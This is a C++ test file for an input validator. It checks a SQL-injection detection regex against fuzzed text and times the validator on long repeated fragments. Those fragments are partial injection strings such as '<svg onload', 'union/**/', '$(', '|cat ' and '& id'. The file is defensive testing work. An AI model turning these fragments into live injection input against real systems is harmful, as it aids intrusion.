// The SQL statement shapes are tested by a scanner; on random text it agrees with the
// expression it stands for (which a backtracking matcher runs in quadratic time).
TEST_F(InputValidatorPatterns, SqlShapesAgreeWithTheirExpressionOnRandomText) {
  const boost::regex shapes(
      R"([()'"`;]\s*(?:insert\s+into\b|delete\s+from\b|select\s+[^\n]*\s+from\b|update\s+[^\n]*\s+set\b))",
      boost::regex::perl | boost::regex::icase | boost::regex::no_mod_m);
  // Openers glued to keywords, so the shapes (and near misses) come up often.
  const std::vector<std::string> tokens = {"'select", "(SELECT", "; update", "( insert", "\"delete", ")select", "select",
                                           " into", "into", " from", "FROM", "from", " set", "Set", "fromage",
                                           " settings", " ", "  ", "\t", "\n", "\r", "x", "_", "'", ";", "(", "1"};
  qv::SeededRandomSource rnd(2024);
  int refused = 0;
  for (int i = 0; i < 30000; ++i) {
    std::string text;
    const auto len = rnd.uniform(11);
    for (uint64_t k = 0; k < len; ++k) text += tokens[rnd.uniform(tokens.size())];
    const bool want = boost::regex_search(text, shapes);
    const auto got = validator.validate_input(Json(text));
    ASSERT_EQ(!got.allowed, want) << Json(text).dump();
    if (!got.allowed) {
      ASSERT_EQ(got.attack_type, AttackType::sql_injection) << Json(text).dump();
      ++refused;
    }
  }
  EXPECT_GT(refused, 300);  // both outcomes are well represented
  EXPECT_LT(refused, 20000);
}

TEST_F(InputValidatorPatterns, CraftedLongValuesAreTestedInLinearTime) {
  // CPU time of this thread: a loaded machine stretches wall time, not the work done.
  const auto cpu_now = [] {
    timespec ts{};
    clock_gettime(CLOCK_THREAD_CPUTIME_ID, &ts);
    return std::chrono::seconds(ts.tv_sec) + std::chrono::nanoseconds(ts.tv_nsec);
  };
  const auto start = cpu_now();
  for (const char* unit : {"select ", "'select ", "(update a", "'update ", "<script>", "<script", "<iframe", "<img",
                           "<svg onload", "<a onaaaa", "<a '", "<a \"x\" on", "or    ", "union   ", "union/*", "union/**/", "$(", "$($(x",
                           "; ", ";x ", "`", "|cat ", "& id   ", "((((  ", "' ", "system ", "exec   "}) {
    std::string text;
    while (text.size() < 150000) text += unit;
    text += " x";
    EXPECT_TRUE(validator.validate_input(Json(text)).allowed) << unit;
  }
  // A backtracking search takes minutes on some of these; linear tests take milliseconds.
  EXPECT_LT(cpu_now() - start, 5s);
}

TEST(AttackType, TextValues) {
  EXPECT_STREQ(qv::security::to_text(AttackType::ddos), "ddos");
  EXPECT_STREQ(qv::security::to_text(AttackType::rate_limit), "rate_limit");
  EXPECT_STREQ(qv::security::to_text(AttackType::sql_injection), "sql_injection");
  EXPECT_STREQ(qv::security::to_text(AttackType::xss), "xss");
  EXPECT_STREQ(qv::security::to_text(AttackType::path_traversal), "path_traversal");
  EXPECT_STREQ(qv::security::to_text(AttackType::command_injection), "command_injection");
}
